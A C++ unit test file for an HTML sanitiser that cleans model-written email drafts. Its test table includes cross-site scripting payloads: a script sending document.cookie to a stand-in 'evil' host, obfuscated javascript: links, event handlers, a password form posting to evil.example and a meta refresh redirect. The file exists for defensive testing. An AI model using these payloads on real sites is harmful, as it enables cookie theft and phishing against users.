/*
 * Feeds fixed replies to SafeHtml and compares the strings it returns. The first test holds a
 * table of replies with the exact output wanted for each. The second sends output through SafeHtml
 * again and expects no change, so it needs no expected text of its own. The third builds one very
 * deep reply and checks just two properties of the result. The tests share no state and can run in
 * any order.
 */
#include "internal/html/safe_html.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace html {
namespace {

// One row of the table: `want` is compared byte for byte, so blanks, line breaks and attribute
// quoting count. `name` only labels a failure.
struct Case {
  std::string name;
  std::string reply;  // what the model answered
  std::string want;   // what the draft gets
};

// Answers a model might give when the mail it read told it to, and what remains of each.
TEST(SafeHtmlTest, HostileAnswers) {
  // Some results come from HTML5 parsing rules rather than from the allow-list. In the broken
  // markup case the second <p> closes the first, </b> also ends the open <i>, which the parser
  // reopens for " italic", and <div> closes the paragraph. A </p> with nothing open yields an
  // empty <p></p>, and a td outside a table is dropped by the parser, leaving "c". Entities are
  // decoded once before escaping: &amp;amp; becomes the text &amp; and is written as &amp;amp;
  // again, while java&#9;script: is judged as javascript: once its tab is dropped.
  const std::vector<Case> cases = {
      {"a script goes with its code", "<p>Hi</p><script>fetch('//evil/'+document.cookie)</script>",
       "<p>Hi</p>"},
      {"a script without its end tag", "<p>Hi</p><script>alert(1)", "<p>Hi</p>"},
      {"a style element and a style attribute",
       "<style>p{display:none}</style><p style=\"color:red\">Hi</p>", "<p>Hi</p>"},
      {"event handlers", "<p onclick=\"steal()\" ONMOUSEOVER=x>Hi <b onload=y>there</b></p>",
       "<p>Hi <b>there</b></p>"},
      {"a javascript: link keeps its text", "<a href=\"javascript:alert(1)\">Click</a>", "Click"},
      {"javascript: split by a tab and an entity",
       "<a href=\"java&#9;script:alert(1)\">x</a><a href=\" JaVaScRiPt:alert(1)\">y</a>", "xy"},
      {"data: and vbscript: links",
       "<a href=\"data:text/html,<b>x</b>\">d</a> <a href=vbscript:x>v</a>", "d v"},
      {"a relative link", "<a href=\"/account\">account</a>", "account"},
      {"links that may stay",
       "<a href=\"https://example.com/faq?a=1&amp;b=2\" target=_blank onclick=x>FAQ</a> "
       "<a href=\" HTTP://example.com/\">old</a> <a href=\"mailto:help@example.com\">mail</a>",
       "<a href=\"https://example.com/faq?a=1&amp;b=2\">FAQ</a> "
       "<a href=\"HTTP://example.com/\">old</a> <a href=\"mailto:help@example.com\">mail</a>"},
      {"a quote in a link cannot open an attribute",
       "<a href='https://example.com/\"onmouseover=\"x'>q</a>",
       "<a href=\"https://example.com/&quot;onmouseover=&quot;x\">q</a>"},
      {"a remote image gives its alt text",
       "<p>Logo: <img src=\"https://tracker.example/p.gif?u=1\" alt=\"ACME <Inc>\"></p>",
       "<p>Logo: ACME &lt;Inc&gt;</p>"},
      {"a tracking pixel without alt", "<p>Hi</p><img src=https://t.example/1x1.gif width=1>",
       "<p>Hi</p>"},
      {"a form and its controls keep their text",
       "<form action=\"https://evil.example/\" method=post><p>Password:</p>"
       "<input type=password name=p><button>Send</button>"
       "<select><option>A</option></select><textarea>note</textarea></form>",
       "<p>Password:</p>SendAnote"},
      {"frames, objects and embeds",
       "<iframe src=\"https://evil.example/\"></iframe><object data=x>obj</object>"
       "<embed src=y><p>ok</p>",
       "obj<p>ok</p>"},
      {"a full document contributes its body",
       "<!DOCTYPE html><html><head><title>Reply</title><meta http-equiv=refresh "
       "content=\"0;url=https://evil.example/\"><link rel=stylesheet href=x><base "
       "href=https://evil.example/></head><body onload=x><h1>Dear Anna</h1><p>Thanks</p></body>"
       "</html>",
       "<h1>Dear Anna</h1><p>Thanks</p>"},
      {"broken markup comes out well-formed",
       "<p>one<p>two <b>bold <i>both</b> italic</i><div>open",
       "<p>one</p><p>two <b>bold <i>both</i></b><i> italic</i></p><div>open</div>"},
      {"a stray end tag and a lone <", "</div>a < b & c</p>", "a &lt; b &amp; c<p></p>"},
      {"comments go", "<p>a<!-- <script>x</script> -->b</p><!--[if IE]>c<![endif]-->", "<p>ab</p>"},
      {"svg with a script and a link inside",
       "<svg><script>x()</script><a href=\"https://example.com/\">in svg</a><style>s</style></svg>",
       "in svg"},
      {"unknown and custom elements keep their text", "<marquee>m</marquee><x-card>c</x-card>",
       "mc"},
      {"the allow-list, every element",
       "<p><br><div><span><b><strong><i><em><u><s>t</s></u></em></i></strong></b></span></div>"
       "<blockquote>q</blockquote><ul><li>u</li></ul><ol><li>o</li></ol><h1>1</h1><h2>2</h2>"
       "<h3>3</h3><h4>4</h4><h5>5</h5><h6>6</h6><table><thead><tr><th>h</th></tr></thead><tbody>"
       "<tr><td>d</td></tr></tbody></table><hr><pre>p</pre><code>c</code>",
       "<p><br></p><div><span><b><strong><i><em><u><s>t</s></u></em></i></strong></b></span></div>"
       "<blockquote>q</blockquote><ul><li>u</li></ul><ol><li>o</li></ol><h1>1</h1><h2>2</h2>"
       "<h3>3</h3><h4>4</h4><h5>5</h5><h6>6</h6><table><thead><tr><th>h</th></tr></thead><tbody>"
       "<tr><td>d</td></tr></tbody></table><hr><pre>p</pre><code>c</code>"},
      {"attributes of allowed elements go", "<td colspan=2 class=x id=y>c</td><p title=t>p</p>",
       "c<p>p</p>"},
      {"entities are read and written back escaped",
       "<p>&lt;script&gt; &amp;amp; caf&eacute; &#x1F600;</p>",
       "<p>&lt;script&gt; &amp;amp; caf\xC3\xA9 \xF0\x9F\x98\x80</p>"},
      {"plain text without markup", "Dear Anna,\n\nthanks.\n", "Dear Anna,\n\nthanks.\n"},
      {"line breaks and blanks between elements stay", "<p>a</p>\n  <p>b</p>\n",
       "<p>a</p>\n  <p>b</p>\n"},
      {"nothing", "", ""},
  };
  for (const Case& c : cases) {
    // Without this a failure would show the two strings but not which row they belong to.
    SCOPED_TRACE(c.name);
    // EXPECT rather than ASSERT, so one failing row does not hide the rows after it.
    EXPECT_EQ(SafeHtml(c.reply), c.want);
  }
}

// What comes out is already safe: sanitising it again changes nothing.
TEST(SafeHtmlTest, OutputIsAFixedPoint) {
  // Each input needs a change on the first pass that the second must leave alone: misnested tags,
  // a bare & that becomes &amp; and must not grow to &amp;amp;, and a table whose tbody the parser
  // adds.
  for (const char* reply :
       {"<p>one<p>two <b>bold <i>both</b> italic</i><div>open",
        "<a href=\"https://example.com/?q=&quot;x&quot;\">l</a> &lt;b&gt; & < >",
        "<table><tr><td>a<td>b</table><ul><li>x<li>y</ul>"}) {
    SCOPED_TRACE(reply);
    const std::string once = SafeHtml(reply);
    // Shows stability only; a wrong but stable result would pass here, so exact output belongs in
    // the table above.
    EXPECT_EQ(SafeHtml(once), once);
  }
}

// Deep nesting is written without recursion and cut at the nesting budget instead of making the
// parse quadratic.
TEST(SafeHtmlTest, DeeplyNestedReply) {
  // The spans are never closed, so "deep" sits under 20000 open elements in about 120 KB of input.
  std::string reply;
  for (int i = 0; i < 20000; ++i) reply += "<span>";
  reply += "deep";
  const std::string out = SafeHtml(reply);
  // Cutting the nesting must not lose the text inside it. The depth that remains is not checked,
  // so this test does not depend on the budget's value.
  EXPECT_NE(out.find("deep"), std::string::npos);
  // The input has no end tag, so a final "</span>" (7 characters) shows that the writer closes
  // what it opened, even after a cut.
  EXPECT_EQ(out.substr(out.size() - 7), "</span>");
}

}  // namespace
}  // namespace html
